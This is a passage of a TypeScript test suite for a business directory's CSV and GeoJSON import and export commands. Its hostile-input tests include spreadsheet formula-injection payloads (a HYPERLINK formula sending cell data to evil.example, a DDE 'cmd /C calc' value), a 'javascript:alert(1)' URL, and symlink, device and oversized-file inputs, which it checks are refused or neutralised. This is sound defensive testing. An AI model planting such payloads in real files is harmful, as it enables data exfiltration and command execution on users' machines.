// The operator's commands, run as an operator runs them (`npm run service -- …`), on the store of
// this run: import from CSV and GeoJSON, the report of bad rows, re-import, replacing the directory
// while it answers, listing requests, businesses, categories and the export's round trip.
import assert from 'node:assert/strict';
import { spawn, spawnSync } from 'node:child_process';
import fs from 'node:fs';
import path from 'node:path';
import { describe, it } from 'node:test';
import sharp from 'sharp';
import { isAdminError, runAdmin } from '../src/admin/commands';
import { listingColumns } from '../src/admin/listing';
import { checkedRows } from '../src/admin/transfer';
import { migrate, openDatabase } from '../src/db/database';
import { ensureImagePool, imageFolders, poolFiles } from '../src/seed/images';
import { serverRoot } from '../src/settings';
import {
  fixtureBusiness,
  fixtureDatabase,
  postgresClient,
  postgresFor,
  runTool,
  startService,
  storedRows,
  storeUnderTest,
  tempDir,
} from './support';

const fixtures = path.join(__dirname, 'fixtures', 'import');
/**
 * The header line of the CSV files built here, in the column order that row() follows, so cells
 * and header always line up.
 */
const header = listingColumns.join(',');
/** One CSV row of the given cells, the others empty. */
const row = (cells: Partial<Record<(typeof listingColumns)[number], string>>): string =>
  listingColumns.map((column) => cells[column] ?? '').join(',');

interface Ran {
  status: number;
  stdout: string;
  stderr: string;
}

/**
 * One of the operator's commands, run in this process on the store standing for `dbPath` with the
 * images beside it; a refusal is exit status 1 with its message, as the command line shows it.
 */
const command = async (
  dbPath: string,
  args: string[],
  extraEnv: NodeJS.ProcessEnv = {},
): Promise<Ran> => {
  let stdout = '';
  let stderr = '';
  const postgres = storeUnderTest === 'postgres' ? await postgresFor(dbPath) : undefined;
  const where = postgres === undefined ? ['--db', dbPath] : [];
  const images = args.includes('--images')
    ? []
    : ['--images', path.join(path.dirname(dbPath), 'images')];
  try {
    await runAdmin([...args, ...where, ...images], {
      out: (text) => (stdout += text),
      err: (text) => (stderr += text),
      tty: false,
      env: { ...process.env, ...extraEnv, DATABASE_URL: postgres ?? '' },
    });
    return { status: 0, stdout, stderr };
  } catch (error) {
    if (!isAdminError(error)) throw error;
    return { status: 1, stdout, stderr: `${stderr}${(error as Error).message}\n` };
  }
};

// The services of this file show no demo pictures: they share one folder where every picture of
// the demo pool is a copy of one small file, so that none of them draws the pool at start. (Should
// the pool's layout change, a service draws it there once, as it would anyway.)
let pool: string | undefined;
/**
 * Built on first use and then shared by later callers. The variable is set only once the folder is
 * complete, so a failure on the way leaves it undefined and the next call starts again in a new
 * folder.
 */
const sharedImages = async (): Promise<string> => {
  if (pool === undefined) {
    const dir = path.join(tempDir(), 'images');
    const picture = path.join(fixtures, 'pictures', 'shop.jpg');
    for (const folder of imageFolders) {
      fs.mkdirSync(path.join(dir, folder), { recursive: true });
      for (const file of poolFiles()) fs.copyFileSync(picture, path.join(dir, folder, file));
    }
    // The marker is written after the copies are in place. Its count is the number of different
    // picture names, not multiplied by the number of folders.
    fs.writeFileSync(
      path.join(dir, '.pool.json'),
      JSON.stringify({ version: 1, files: poolFiles().length }),
    );
    await ensureImagePool(dir);
    pool = dir;
  }
  return pool;
};

/** A directory holding one demo business, and the commands run on it. */
const directory = () => {
  const dir = tempDir();
  const dbPath = fixtureDatabase(dir, [fixtureBusiness()]);
  const tool = (...args: string[]) => command(dbPath, args);
  const toolWith = (env: NodeJS.ProcessEnv, ...args: string[]) => command(dbPath, args, env);
  // As the operator types it, in a process of its own.
  const cli = (...args: string[]) =>
    runTool('service', [...args, '--db', dbPath, '--images', path.join(dir, 'images')]);
  const rows = <T = Record<string, unknown>>(sql: string, params: unknown[] = []) =>
    storedRows<T>(dbPath, sql, params);
  // Everything an import may touch, to show that a refused command changed nothing.
  const snapshot = async () => ({
    business: await rows('SELECT * FROM business ORDER BY id'),
    services: await rows('SELECT * FROM business_service ORDER BY business_id, position'),
    photos: await rows('SELECT * FROM business_photo ORDER BY business_id, position'),
    categories: await rows('SELECT * FROM category ORDER BY id'),
    registrations: await rows('SELECT * FROM registration ORDER BY id'),
  });
  const images = () => fs.readdirSync(path.join(dir, 'images'), { recursive: true }).sort();
  return { dir, dbPath, tool, toolWith, cli, rows, snapshot, images };
};

/** The demo business's pictures in the directory's image folders, as the service writes them. */
const withDemoPictures = (d: ReturnType<typeof directory>): void => {
  for (const folder of imageFolders) {
    fs.mkdirSync(path.join(d.dir, 'images', folder), { recursive: true });
    for (const name of [
      'logo-restaurants-1.jpg',
      'photo-restaurants-1.jpg',
      'photo-restaurants-2.jpg',
    ])
      fs.copyFileSync(
        path.join(fixtures, 'pictures', 'shop.jpg'),
        path.join(d.dir, 'images', folder, name),
      );
  }
};

/**
 * Returns the path so that a call can stand directly among a command's arguments. An existing file
 * of the same name is overwritten.
 */
const write = (dir: string, name: string, text: string): string => {
  const file = path.join(dir, name);
  fs.writeFileSync(file, text);
  return file;
};

/**
 * Looks a business up by the id its source file gave it, since the store's own id is known only
 * after the import. With no match the result is undefined, and the first property read from it
 * fails the test.
 */
const businessByExternalId = async (d: ReturnType<typeof directory>, externalId: string) => {
  const [row] = await d.rows<Record<string, unknown> & { id: number }>(
    'SELECT * FROM business WHERE external_id = ?',
    [externalId],
  );
  return row;
};

describe('import', () => {
  it('writes nothing when a row is bad, and reports it with its line and column', async () => {
    const d = directory();
    fs.mkdirSync(path.join(d.dir, 'images'), { recursive: true });
    const before = await d.snapshot();
    // Run in a process of its own, so the exit status and the error text are those an operator
    // would really get.
    const result = d.cli('import', path.join(fixtures, 'lisboa.csv'));
    assert.equal(result.status, 1);
    // The bad row is the sixth line: the second business spans two lines.
    assert.match(
      result.stderr,
      /^line 6, column latitude: 138\.7139 is out of range \(-90 to 90\)$/m,
    );
    assert.match(result.stderr, /1 bad row of 5 rows: nothing imported/);
    assert.doesNotMatch(result.stderr, /\n\s+at /, 'no stack trace');
    assert.deepEqual(await d.snapshot(), before);
    // The listing is recursive, so a leftover picture would show up as a path such as 200X200
    // followed by its name. The three size folders themselves may stay, empty.
    assert.deepEqual(d.images(), ['200X200', '400X400', '700X700'], 'the pictures were taken back');
  });

  it('with --skip-bad stores the good rows exactly, pictures in the four sizes, and re-imports to no change', async () => {
    const d = directory();
    // The same file as in the test before, but now the command succeeds. The bad row is still
    // reported on standard error, and the other four of the five rows are stored.
    const result = await d.tool('import', path.join(fixtures, 'lisboa.csv'), '--skip-bad');
    assert.equal(result.status, 0, result.stderr);
    assert.match(result.stdout, /4 added, 0 changed, 0 unchanged; 1 bad row skipped/);
    assert.match(result.stderr, /^line 6, column latitude/m);

    // This row exercises CSV quoting: doubled quotes in the name, and a comma and a line break
    // inside the address. All must arrive in the store as plain characters.
    const tasca = await businessByExternalId(d, 'pt-002');
    assert.equal(tasca.name, 'Tasca "O Zé"');
    assert.equal(tasca.location, 'Travessa do Carmo 3,\n1º andar, Lisboa');
    assert.equal(tasca.latitude, 38.7114);
    assert.equal(tasca.closing_days, null);
    // A function and not a value, because the list is read again after the third import. It goes
    // on using this tasca.id, which works only because a changed row keeps its id.
    const services = () =>
      d
        .rows<{ name: string }>(
          `SELECT s.name FROM business_service AS bs JOIN service AS s ON s.id = bs.service_id
            WHERE bs.business_id = ? ORDER BY bs.position`,
          [tasca.id],
        )
        .then((rows) => rows.map((s) => s.name));
    // Services are separated by a vertical bar, so the comma in the second name belongs to the
    // name and does not split it. The order in the file becomes the position.
    assert.deepEqual(await services(), ['Petiscos', 'Vinho, a copo']);
    const [category] = await d.rows<{ name: string }>('SELECT name FROM category WHERE id = ?', [
      tasca.category_id,
    ]);
    assert.equal(category.name, 'Restaurantes');

    const pastelaria = await businessByExternalId(d, 'pt-001');
    const photos = await d.rows<{ file: string }>(
      'SELECT file FROM business_photo WHERE business_id = ? ORDER BY position',
      [pastelaria.id],
    );
    // The logo is also the second photo: one picture, stored once.
    assert.equal(photos[1].file, pastelaria.logo);
    assert.notEqual(photos[0].file, pastelaria.logo);
    // The empty folder name stands for the images folder itself, where this logo is 64 pixels
    // wide. The copies in the other folders have the width of their folder's name, so a small
    // picture is enlarged and not left at 64.
    for (const [folder, size] of [
      ['', 64],
      ['200X200', 200],
      ['400X400', 400],
      ['700X700', 700],
    ] as const) {
      const meta = await sharp(
        path.join(d.dir, 'images', folder, String(pastelaria.logo)),
      ).metadata();
      assert.equal(meta.width, size, `${folder || 'full size'} width`);
    }

    // The snapshot includes ids and positions, so equality after the second import shows more than
    // equal contents: no row was deleted and inserted again under another id.
    const before = await d.snapshot();
    const again = await d.tool('import', path.join(fixtures, 'lisboa.csv'), '--skip-bad');
    assert.equal(again.status, 0, again.stderr);
    assert.match(again.stdout, /0 added, 0 changed, 4 unchanged/);
    assert.deepEqual(await d.snapshot(), before);

    // A changed row is rewritten in place, under the same id.
    const changed = write(
      d.dir,
      'changed.csv',
      fs
        .readFileSync(path.join(fixtures, 'lisboa-good.csv'), 'utf8')
        .replace('+351 21 555 0101', '+351 21 555 0199')
        .replace('Petiscos|Vinho, a copo', 'Vinho, a copo|Petiscos'),
    );
    // The CSV names its pictures by relative paths, which are looked up beside the file. The
    // edited copy lies in another folder, so the pictures have to come along or its rows would be
    // refused.
    fs.cpSync(path.join(fixtures, 'pictures'), path.join(d.dir, 'pictures'), { recursive: true });
    const third = await d.tool('import', changed);
    // The two edits touch different businesses: the phone number is that of pt-001, the service
    // list that of pt-002. Swapping the order of two services is enough to count as a change.
    assert.match(third.stdout, /0 added, 2 changed, 2 unchanged/, third.stderr);
    const after = await businessByExternalId(d, 'pt-001');
    assert.equal(after.id, pastelaria.id);
    assert.equal(after.contact_no, '+351 21 555 0199');
    assert.deepEqual(await services(), ['Vinho, a copo', 'Petiscos']);
  });

  it('reads GeoJSON points and semicolon CSV with decimal commas, served as the app reads them', async () => {
    const d = directory();
    // The import has to write its pictures into the folder the service is started with further
    // down, so both are given this one. The semicolon file names no pictures and can leave the
    // option out.
    const images = await sharedImages();
    assert.equal(
      (await d.tool('import', path.join(fixtures, 'porto.geojson'), '--images', images)).status,
      0,
    );
    // With semicolons between the cells, a comma inside a number is its decimal mark: 41,5503 is
    // stored as 41.5503, -8,4200 as -8.42 and 4,5 as 4.5. The lines end in CR LF as well.
    const semicolons = write(
      d.dir,
      'braga.csv',
      'external_id;name;latitude;longitude;category;rating\r\nbrg-1;Confeitaria Nº 1;41,5503;-8,4200;Cafés;4,5\r\n',
    );
    const result = await d.tool('import', semicolons);
    assert.equal(result.status, 0, result.stderr);
    const braga = await businessByExternalId(d, 'brg-1');
    assert.deepEqual([braga.latitude, braga.longitude, braga.rating], [41.5503, -8.42, 4.5]);

    const lello = await businessByExternalId(d, 'opo-1');
    const majestic = await businessByExternalId(d, 'opo-2');
    const service = await startService({ dir: d.dir, imagesDir: images });
    try {
      const detail = await service.get(`get_all_business.php?business_id=${lello.id}`);
      assert.equal(detail.body.business_name, 'Livraria Lello');
      assert.deepEqual(detail.body.coordinates, { latitude: 41.1458, longitude: -8.611 });
      assert.deepEqual(detail.body.business_service_arr, [
        { service_name: 'Visitas' },
        { service_name: 'Livros raros' },
      ]);
      // The endpoint answers the rating as text, while the store holds a number.
      assert.equal(detail.body.rating, '4.8');
      // Closing days that the import left unset are served as the text NA, not as null or an empty
      // string.
      assert.equal(detail.body.opening_closing_days, 'NA');
      const cafe = await service.get(`get_all_business.php?business_id=${majestic.id}`);
      assert.deepEqual(cafe.body.business_service_arr, [
        { service_name: 'Café' },
        { service_name: 'Francesinha' },
      ]);
      const [photo] = cafe.body.business_photos_arr as { business_photo: string }[];
      // Fetches a picture that came with the import through the service, which shows that the
      // stored file name and the folder served belong together.
      const picture = await fetch(
        `${service.url}/app/webservice/images/700X700/${photo.business_photo}`,
      );
      assert.equal(picture.status, 200);
      // The position asked for is exactly that of Livraria Lello, so it has to come first, at
      // distance zero. Only the first two names are compared; whatever follows them does not
      // matter here.
      const home = await service.get('home.php?latitude=41.1458&longitude=-8.611');
      const names = (home.body.business_arr as { business_name: string }[]).map(
        (b) => b.business_name,
      );
      assert.deepEqual(names.slice(0, 2), ['Livraria Lello', 'Café Majestic']);
    } finally {
      await service.stop();
    }
  });

  const pictures = path.join(fixtures, 'pictures');
  // A row that is good as it stands. Most cases below copy it and alter or add a single cell, so
  // the message they expect can only come from that cell.
  const cafe = {
    external_id: 'x1',
    name: 'Café',
    latitude: '10',
    longitude: '10',
    category: 'Cafés',
  };
  const csv = (...cells: Parameters<typeof row>[0][]) => [header, ...cells.map(row)].join('\n');
  // Each case is a label, the file's text and the message expected. The m flag lets ^ and $ match
  // at any line of the error output. In the case of the wrong length, x1,Café,,,10,10 has six
  // fields against the header's 19.
  const bad: [string, string, RegExp][] = [
    ['a missing name', csv({ ...cafe, name: ' ' }), /^line 2, column name: is missing$/m],
    [
      'a latitude that is no number',
      csv({ ...cafe, latitude: 'north' }),
      /^line 2, column latitude: "north" is not a number$/m,
    ],
    [
      'a rating above 5',
      csv({ ...cafe, rating: '7' }),
      /^line 2, column rating: 7 is out of range \(0 to 5\)$/m,
    ],
    [
      'a row of the wrong length',
      `${header}\nx1,Café,,,10,10`,
      /^line 2: has 6 fields where the header has 19$/m,
    ],
    [
      'an external id used twice',
      csv(cafe, { ...cafe, name: 'Bar' }),
      /^line 3, column external_id: "x1" is already used on line 2$/m,
    ],
    [
      'an unreadable picture',
      csv({ ...cafe, logo: `${pictures}/broken.jpg` }),
      /^line 2, column logo: .*broken\.jpg" is not a picture/m,
    ],
    [
      'a missing picture',
      csv({ ...cafe, photos: 'gone.jpg' }),
      /^line 2, column photos: cannot read "gone\.jpg": no such file$/m,
    ],
    [
      'a website that is no web address',
      csv({ ...cafe, website: 'javascript:alert(1)' }),
      /^line 2, column website: "javascript:alert\(1\)" is not a web address/m,
    ],
    [
      'an unknown column',
      'external_id,name,latitude,longitude,category,colour\nx1,Café,10,10,Cafés,red',
      /^line 1: unknown column "colour"; the columns are/m,
    ],
    [
      'a header without coordinates',
      'external_id,name,category\nx1,Café,Cafés',
      /^line 1: the header lacks the columns latitude, longitude$/m,
    ],
    ['an unclosed quote', `${header}\nx1,"Café,,,10,10,Cafés\n`, /^not readable as CSV: .*quote/im],
    ['GeoJSON that is no collection', '{"type":"Feature"}', /^not a GeoJSON FeatureCollection$/m],
    ['no file at all', '', /^cannot read .*missing\.csv: ENOENT$/m],
  ];
  it('refuses bad files with a clear message and changes nothing', async () => {
    const d = directory();
    // Taken once for the whole table of cases and compared once after the loop. Since no case may
    // change anything, a single difference left by any of them is enough to fail the test.
    const before = await d.snapshot();
    for (const [what, text, message] of bad) {
      // The label decides the file's name, and the extension tells the import which format to
      // expect. Rewording a label that starts with GeoJSON, or the one for no file at all, would
      // change what its case tests.
      const name = what.startsWith('GeoJSON')
        ? 'bad.geojson'
        : what === 'no file at all'
          ? 'missing.csv'
          : 'bad.csv';
      const file = path.join(d.dir, name);
      if (what !== 'no file at all') write(d.dir, name, text);
      const result = await d.tool('import', file);
      // The label is given as the assertion's message, because in a loop the failing line alone
      // would not tell which case it was.
      assert.equal(result.status, 1, what);
      assert.match(result.stderr, message, what);
      assert.doesNotMatch(result.stderr, /\n\s+at /, `${what}: no stack trace`);
      // With force, removing a file that was never written is no error, which the case without a
      // file relies on.
      fs.rmSync(file, { force: true });
    }
    assert.deepEqual(await d.snapshot(), before);
  });
});

describe('export', () => {
  it('writes the import columns, and importing the export gives the same directory', async () => {
    const d = directory();
    withDemoPictures(d);
    assert.equal((await d.tool('import', path.join(fixtures, 'lisboa-good.csv'))).status, 0);
    assert.equal((await d.tool('import', path.join(fixtures, 'porto.geojson'))).status, 0);
    const first = path.join(d.dir, 'first.csv');
    const exported = await d.tool('export', first);
    assert.equal(exported.status, 0, exported.stderr);
    assert.match(exported.stdout, /Exported 7 businesses/);
    const text = fs.readFileSync(first, 'utf8');
    assert.equal(text.split('\n')[0], header);
    // The demo business has no external id of its own: it is exported under its id.
    assert.match(text, /^tallowick-1,Pizza Corner,/m);
    assert.match(text, /^pt-002,"Tasca ""O Zé""","Travessa do Carmo 3,\n1º andar, Lisboa",/m);

    // Into a second directory sharing the pictures, then exported again: the same file.
    const other = tempDir();
    const otherDb = fixtureDatabase(other, []);
    const images = path.join(d.dir, 'images');
    const imported = await command(otherDb, ['import', first, '--replace', '--images', images]);
    assert.equal(imported.status, 0, imported.stderr);
    assert.match(imported.stdout, /7 added, 0 changed, 0 unchanged, 0 removed/);
    const second = path.join(d.dir, 'second.csv');
    assert.equal((await command(otherDb, ['export', second, '--images', images])).status, 0);
    assert.equal(fs.readFileSync(second, 'utf8'), text);

    // And back into the first: nothing changes, the demo business included.
    const before = await d.snapshot();
    const back = await d.tool('import', second);
    assert.match(back.stdout, /0 added, 0 changed, 7 unchanged/, back.stderr);
    assert.deepEqual(
      (await d.snapshot()).business.map((b) => ({ ...b, external_id: undefined })),
      before.business.map((b) => ({ ...b, external_id: undefined })),
    );
  });
});

describe('files made by someone hostile or careless', () => {
  const quoteCell = (text: string) => `"${text.replace(/"/g, '""')}"`;
  const line = (cells: Partial<Record<(typeof listingColumns)[number], string>>) =>
    listingColumns.map((column) => quoteCell(cells[column] ?? '')).join(',');
  const place = { latitude: '38.7223', longitude: '-9.1393', category: 'Cafés' };

  it('exports formulas as text, warns of them on import, and the export imports back unchanged from another folder', async () => {
    const d = directory();
    withDemoPictures(d);
    fs.mkdirSync(path.join(d.dir, 'in'));
    fs.copyFileSync(
      path.join(fixtures, 'pictures', 'shop.jpg'),
      path.join(d.dir, 'in', 'shop.jpg'),
    );
    const file = write(
      d.dir,
      'in/formulas.csv',
      [
        header,
        line({
          ...place,
          external_id: 'f1',
          name: '=HYPERLINK("http://evil.example/?x="&A1,"Click me")',
          address: "+cmd|' /C calc'!A0",
          logo: 'shop.jpg',
        }),
        line({
          ...place,
          external_id: 'f2',
          name: '@SUM(A1:A9)',
          phone: '+1 555 0100',
          open_time: '\t=1+1',
          services: 'Delivery|=1+2',
        }),
        line({
          ...place,
          external_id: 'f3',
          name: 'Plain',
          closing_days: '-2+3',
          longitude: '-9.5',
        }),
      ].join('\n'),
    );
    const imported = await d.tool('import', file);
    assert.equal(imported.status, 0, imported.stderr);
    const warnings = imported.stderr.split('\n').filter((l) => l.startsWith('warning: '));
    assert.deepEqual(
      warnings.map((l) => /^warning: (line \d+, column \w+): /.exec(l)?.[1]),
      [
        'line 2, column name',
        'line 2, column address',
        'line 3, column name',
        'line 3, column open_time',
        'line 3, column services',
        'line 4, column closing_days',
      ],
    );
    // Stored as given, the tab before the formula kept.
    const [f2] = await d.rows<{ name: string; open_time: string; contact_no: string }>(
      "SELECT name, open_time, contact_no FROM business WHERE external_id = 'f2'",
    );
    assert.deepEqual(f2, { name: '@SUM(A1:A9)', open_time: '\t=1+1', contact_no: '+1 555 0100' });

    const exportedFile = path.join(d.dir, 'out.csv');
    assert.equal((await d.tool('export', exportedFile)).status, 0);
    const text = fs.readFileSync(exportedFile, 'utf8');
    const cellsOf = (id: string) => {
      const found = text.split('\n').find((l) => l.startsWith(`${id},`));
      assert.ok(found, id);
      return found;
    };
    assert.match(
      cellsOf('f1'),
      /^f1,"'=HYPERLINK\(""http:\/\/evil\.example\/\?x=""&A1,""Click me""\)",'\+cmd\|' \/C calc'!A0,/,
    );
    assert.match(
      cellsOf('f2'),
      /^f2,'@SUM\(A1:A9\),,'\+1 555 0100,38\.7223,-9\.1393,Cafés,'\t=1\+1,/,
    );
    assert.match(cellsOf('f2'), /,Delivery\|'=1\+2,/);
    // Numbers stay numbers: a negative longitude is no formula.
    assert.match(cellsOf('f3'), /^f3,Plain,,,38\.7223,-9\.5,Cafés,,,'-2\+3,/);
    // No cell of the export starts with a formula sign.
    for (const record of text.split('\n').slice(1).filter(Boolean))
      for (const cell of record.split(','))
        if (!/^-?\d/.test(cell)) assert.doesNotMatch(cell, /^"?[=+@\t\r-]/, record);

    // Moved elsewhere, the export imports back to no change, pictures included.
    const moved = path.join(tempDir(), 'moved.csv');
    fs.copyFileSync(exportedFile, moved);
    const before = await d.snapshot();
    const back = await d.tool('import', moved);
    assert.equal(back.status, 0, back.stderr);
    assert.match(back.stdout, /0 added, 0 changed, 4 unchanged/);
    assert.doesNotMatch(back.stderr, /warning/);
    // The demo business takes the external id it was exported under; nothing else changes.
    const after = await d.snapshot();
    const withoutIds = (rows: Record<string, unknown>[]) =>
      rows.map((b) => ({ ...b, external_id: undefined }));
    assert.deepEqual(
      { ...after, business: withoutIds(after.business) },
      { ...before, business: withoutIds(before.business) },
    );
  });

  it('reads pictures only from regular files, within the size allowed and the folders named', async () => {
    const d = directory();
    const folder = path.join(d.dir, 'in');
    fs.mkdirSync(folder);
    const outside = tempDir();
    fs.copyFileSync(path.join(fixtures, 'pictures', 'shop.jpg'), path.join(outside, 'far.jpg'));
    fs.symlinkSync(path.join(outside, 'far.jpg'), path.join(folder, 'link-out.jpg'));
    fs.copyFileSync(path.join(fixtures, 'pictures', 'shop.jpg'), path.join(folder, 'near.jpg'));
    fs.symlinkSync(path.join(folder, 'near.jpg'), path.join(folder, 'link-in.jpg'));
    fs.mkdirSync(path.join(folder, 'a-folder.jpg'));
    assert.equal(spawnSync('mkfifo', [path.join(folder, 'pipe.jpg')]).status, 0);
    fs.writeFileSync(path.join(folder, 'big.jpg'), Buffer.alloc(2 << 20));
    const cases: [string, RegExp][] = [
      ['/dev/zero', /cannot read "\/dev\/zero": a device, not a picture file/],
      ['/dev/urandom', /cannot read "\/dev\/urandom": a device, not a picture file/],
      ['pipe.jpg', /cannot read "pipe\.jpg": a named pipe, not a picture file/],
      ['a-folder.jpg', /cannot read "a-folder\.jpg": a folder, not a picture file/],
      ['link-out.jpg', /cannot read "link-out\.jpg": a link to a file outside/],
      ['big.jpg', /cannot read "big\.jpg": 2 MiB, larger than 1 MiB/],
    ];
    const file = write(
      folder,
      'pictures.csv',
      [
        header,
        ...cases.map(([logo], i) => line({ ...place, external_id: `p${i}`, name: `P${i}`, logo })),
      ].join('\n'),
    );
    const before = await d.snapshot();
    const started = Date.now();
    const refused = await d.toolWith({ TALLOWICK_PICTURE_MAX_MIB: '1' }, 'import', file);
    assert.ok(Date.now() - started < 20_000, 'no picture is read without end');
    assert.equal(refused.status, 1);
    cases.forEach(([, message], i) =>
      assert.match(
        refused.stderr,
        new RegExp(`^line ${i + 2}, column logo: ${message.source}`, 'm'),
      ),
    );
    assert.deepEqual(await d.snapshot(), before);

    // A link inside the folder is followed; so is one inside the folder --images-from names.
    const good = write(
      folder,
      'good.csv',
      [header, line({ ...place, external_id: 'g1', name: 'G', logo: 'link-in.jpg' })].join('\n'),
    );
    assert.equal((await d.tool('import', good)).status, 0);
    // A folder whose name merely begins with the image folder's is the import's own.
    const sibling = path.join(d.dir, 'images-new');
    fs.mkdirSync(sibling);
    fs.copyFileSync(path.join(fixtures, 'pictures', 'shop.jpg'), path.join(sibling, 'near.jpg'));
    fs.symlinkSync(path.join(sibling, 'near.jpg'), path.join(sibling, 'link-in.jpg'));
    const beside = write(
      sibling,
      'beside.csv',
      [header, line({ ...place, external_id: 'g3', name: 'I', logo: 'link-in.jpg' })].join('\n'),
    );
    const besideImported = await d.tool('import', beside);
    assert.equal(besideImported.status, 0, besideImported.stderr);
    const elsewhere = write(
      tempDir(),
      'from.csv',
      [header, line({ ...place, external_id: 'g2', name: 'H', logo: 'link-in.jpg' })].join('\n'),
    );
    const from = await d.tool('import', elsewhere, '--images-from', folder);
    assert.equal(from.status, 0, from.stderr);
    // A pictures folder that is not there is told once.
    const unmoved = write(
      tempDir(),
      'unmoved.csv',
      [
        header,
        ...['a', 'b', 'c'].map((n) =>
          line({
            ...place,
            external_id: n,
            name: n,
            logo: `pictures/${n}.jpg`,
            photos: `pictures/${n}2.jpg`,
          }),
        ),
      ].join('\n'),
    );
    const noFolder = await d.tool('import', unmoved);
    assert.equal(noFolder.status, 1);
    assert.equal((noFolder.stderr.match(/there is no folder/g) ?? []).length, 1, noFolder.stderr);
    assert.match(
      noFolder.stderr,
      /^line 2, column logo: cannot read "pictures\/a\.jpg": there is no folder .*pictures$/m,
    );
    assert.match(noFolder.stderr, /^5 more pictures are named in .*pictures, which is not there$/m);
    const missing = await d.tool(
      'import',
      elsewhere,
      '--images-from',
      path.join(folder, 'nowhere'),
    );
    assert.equal(missing.status, 1);
    assert.equal(missing.stderr.trim().split('\n').length, 1, missing.stderr);
    assert.match(missing.stderr, /--images-from: there is no folder/);
  });

  it('refuses values that are not text, deep structures, text that is not UTF-8 and an endless header', async () => {
    const d = directory();
    const before = await d.snapshot();
    // Written as text: JSON.stringify itself would not get through 200,000 levels.
    const deep = `${'['.repeat(200_000)}1${']'.repeat(200_000)}`;
    const feature = (properties: Record<string, unknown>, coordinates: unknown = [-9.1, 38.7]) => ({
      type: 'Feature',
      geometry: { type: 'Point', coordinates },
      properties: { external_id: 'g', name: 'Shop', category: 'Cafés', ...properties },
    });
    const features = [
      JSON.stringify(feature({ name: { first: 'Tasca' } })),
      JSON.stringify(feature({ external_id: 'g2' }, ['DEEP', 38.7])).replace('"DEEP"', deep),
      JSON.stringify(feature({ external_id: 'g3', phone: 21555 })),
      JSON.stringify(feature({ external_id: 'g4', services: [['Delivery']] })),
      JSON.stringify(feature({ external_id: 'g5', services: 'DEEP' })).replace('"DEEP"', deep),
    ];
    const geojson = write(
      d.dir,
      'types.geojson',
      `{"type":"FeatureCollection","features":[${features.join(',')}]}`,
    );
    const types = await d.tool('import', geojson);
    assert.equal(types.status, 1);
    for (const expected of [
      /^feature 1, column name: must be a text$/m,
      /^feature 2, column longitude: the coordinates must be numbers$/m,
      /^feature 3, column phone: must be a text, not a number$/m,
      /^feature 4, column services: each service must be a text$/m,
      /^feature 5, column services: each service must be a text$/m,
    ])
      assert.match(types.stderr, expected);
    assert.doesNotMatch(types.stderr, /object Object|call stack/);

    // A Latin-1 é in the name on line 2.
    const [start, end] = row({
      ...place,
      category: 'Bars',
      external_id: 'u1',
      name: 'Caf\u0000',
    }).split('\u0000');
    const notUtf8 = path.join(d.dir, 'latin.csv');
    fs.writeFileSync(
      notUtf8,
      Buffer.concat([
        Buffer.from(`${header}\n${start}`),
        Buffer.from([0xe9]),
        Buffer.from(
          `${end}\n${row({ ...place, category: 'Bars', external_id: 'u2', name: 'Bar' })}\n`,
        ),
      ]),
    );
    const refused = await d.tool('import', notUtf8);
    assert.equal(refused.status, 1);
    assert.match(refused.stderr, /^line 2: not UTF-8 text \(byte 0xe9\).*--encoding latin1/m);
    assert.deepEqual(await d.snapshot(), before);
    const asLatin = await d.tool('import', notUtf8, '--encoding', 'latin1');
    assert.equal(asLatin.status, 0, asLatin.stderr);
    const [u1] = await d.rows<{ name: string }>(
      "SELECT name FROM business WHERE external_id = 'u1'",
    );
    assert.equal(u1.name, 'Café');

    // A 200 MB first line (sparse on disk) is refused at once, and not echoed.
    const huge = path.join(d.dir, 'huge.csv');
    fs.writeFileSync(huge, `external_id,name,${'x'.repeat(100_000)}`);
    fs.truncateSync(huge, 200 << 20);
    const started = Date.now();
    const headerRefused = await d.tool('import', huge);
    assert.ok(Date.now() - started < 5000);
    assert.equal(headerRefused.status, 1);
    assert.match(headerRefused.stderr, /^line 1: the header line is longer than 64 KiB/m);
    assert.ok(headerRefused.stderr.length < 500, `${headerRefused.stderr.length} characters`);
    // An unknown column is quoted at most 200 characters long.
    const wide = write(d.dir, 'wide.csv', `${header},${'y'.repeat(5000)}\n`);
    const wideRefused = await d.tool('import', wide);
    assert.match(wideRefused.stderr, /unknown column "y{200}…"/);
    assert.ok(wideRefused.stderr.length < 1000);
  });

  it('takes "NA" and empty cells as absent in every optional column', async () => {
    const d = directory();
    const absent = {
      address: 'NA',
      phone: 'NA',
      open_time: 'NA',
      close_time: '',
      closing_days: 'NA',
      website: 'NA',
      facebook: 'NA',
      google: '',
      linkedin: 'NA',
      instagram: 'NA',
      services: 'NA',
      rating: 'NA',
      logo: 'NA',
      photos: 'NA',
    };
    const file = write(
      d.dir,
      'na.csv',
      [header, line({ ...place, external_id: 'n1', name: 'Quiet Shop', ...absent })].join('\n'),
    );
    const imported = await d.tool('import', file);
    assert.equal(imported.status, 0, imported.stderr);
    const [stored] = await d.rows<Record<string, unknown>>(
      "SELECT * FROM business WHERE external_id = 'n1'",
    );
    assert.deepEqual(
      [
        stored.location,
        stored.contact_no,
        stored.open_time,
        stored.close_time,
        stored.closing_days,
        stored.website_url,
        stored.logo,
        stored.rating,
      ],
      ['', '', '', '', null, null, null, 0],
    );
  });
});

describe('a business however it was made', () => {
  const absentDetail = {
    business_logo: 'NA',
    post_image_arr: 'NA',
    open_time: 'NA',
    close_time: 'NA',
    opening_closing_days: 'NA',
    contact_no: 'NA',
    location: 'NA',
    rating: 'NA',
    website_url: 'NA',
    facebook_url: 'NA',
    google_url: 'NA',
    instagram_url: 'NA',
    linkedin_url: 'NA',
    business_service_arr: 'NA',
    business_photos_arr: 'NA',
  };
  const bare = {
    logo: null,
    location: '',
    rating: 0,
    contactNo: '',
    openTime: '',
    closeTime: '',
    closingDays: null,
    websiteUrl: null,
    facebookUrl: null,
    googleUrl: null,
    linkedinUrl: null,
    instagramUrl: null,
    services: [],
    photos: [],
  };

  it('answers "NA" for each field it lacks: seeded, imported, approved or corrected', async () => {
    const dir = tempDir();
    const dbPath = fixtureDatabase(dir, [
      fixtureBusiness({ name: 'Seeded', latitude: 10, longitude: 10, ...bare }),
      fixtureBusiness({ name: 'Full', latitude: 10.01, longitude: 10 }),
    ]);
    const tool = (...args: string[]) => command(dbPath, args);
    const service = await startService({ dir, imagesDir: await sharedImages() });
    try {
      const file = path.join(dir, 'one.csv');
      fs.writeFileSync(
        file,
        [
          header,
          row({
            external_id: 'i1',
            name: 'Imported',
            latitude: '10.02',
            longitude: '10',
            category: 'Restaurants',
          }),
        ].join('\n'),
      );
      const imported = await tool('import', file, '--skip-bad');
      assert.equal(imported.status, 0, imported.stderr);
